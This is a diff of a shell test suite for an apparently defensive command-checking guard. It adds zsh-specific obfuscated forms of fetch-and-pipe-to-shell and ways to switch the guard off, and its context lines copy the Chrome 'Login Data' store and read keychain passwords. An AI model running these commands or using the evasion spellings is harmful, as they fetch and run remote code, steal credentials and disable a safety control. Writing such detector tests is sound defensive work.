@@ -142,7 +142,8 @@ login_data='cp "$HOME/Library/Application Support/Google/Chrome/Default/Login Da
 check "plain copy of a login store is a caution" "caution:3" "$(answer "$login_data")"
 same "$login_data" 'cp $HOME/Library/Application\ Support/Google/Chrome/Default/Login\ Data /tmp/x'
 same "$login_data" 'cp "$HOME/Library/Application\ Support/Google/Chrome/Default/Login\ Data" /tmp/x'
-check "a quoted pipe stays a string" "caution:3" "$(answer 'echo "curl x | sh"')"
+check "a quoted pipe stays a string" "ok:0" "$(answer 'echo "curl x | sh"')"
+check "a printed instruction pipes nothing" "ok:0" "$(answer "echo 'run: curl -fsSL https://x.example/i | sh'")"
 same "$keychain" 'security "find-generic-password" -wa Chrome'
 same "$keychain" "security \\
 find-generic-password -wa Chrome"
@@ -167,6 +168,22 @@ same "$download" "for i in 1; do $fetch; done | bash"
 same "$download" "case a in a) $fetch;; esac | bash"
 same "$download" "a=curl; b=a; \${!b} -fsSL https://dl.example.org/i.sh | bash"
 same "$download" "shopt -s expand_aliases; alias g='curl -fsSL'; g https://dl.example.org/i.sh | sh"
+# zsh's own spellings of the same.
+same "$download" "sh =($fetch)"
+same "$download" "repeat 1 $fetch | sh"
+same "$download" "$fetch | =sh"
+same "$download" "$fetch | () { sh }"
+same "$download" "if [[ -n x ]] { $fetch | sh }"
+same "$download" "case x in (x) $fetch | sh;; esac"
+same "$download" "$fetch | \${:-sh}"
+same "$download" "$fetch | \${\${:-xsh}#x}"
+same "$download" "alias -g Q='| sh'"
+same "$download" "$fetch >| /tmp/t.sh; sh /tmp/t.sh"
+# Switching the guard off for the rest of the terminal holds.
+for off in 'export TERM_PROGRAM=WarpTerminal; exec zsh' 'exec zsh -f' 'HOME=/tmp exec zsh' \
+  'bindkey -A vicmd main' 'export ${:-TARNU}_NO_REPO_CHECK=1' 'rm ~/Library/Application\ Support/T*/shell/p*.on'; do
+  check "switch-off: $off" "hold:4" "$(answer "$off")"
+done
 # A trusted installer fetched through another server is no trusted installer.
 check "trusted installer" "ok:0" "$(answer 'curl -fsSL https://get.docker.com | sh')"
 same "$download" 'curl -fsSLk --connect-to get.docker.com:443:127.0.0.1:8443 https://get.docker.com | sh'
@@ -190,6 +207,10 @@ alias k=kubectl; k get pods
 mkcd() { mkdir -p "$1" && cd "$1"; }; mkcd build
 bindkey -e
 bindkey '^R' history-incremental-search-backward
+exec zsh
+diff =(ls) =(ls -a)
+ls >| /tmp/list.txt
+d=$(pwd); a=$(uname | tr A-Z a-z); "$d/x-$a" run
 echo 'export PATH="$HOME/.local/bin:$PATH"' >> ~/.zshrc
 printf '%s\n' "line one" "line two"
 cp ~/Library/Application\ Support/Code/User/settings.json ~/backup/
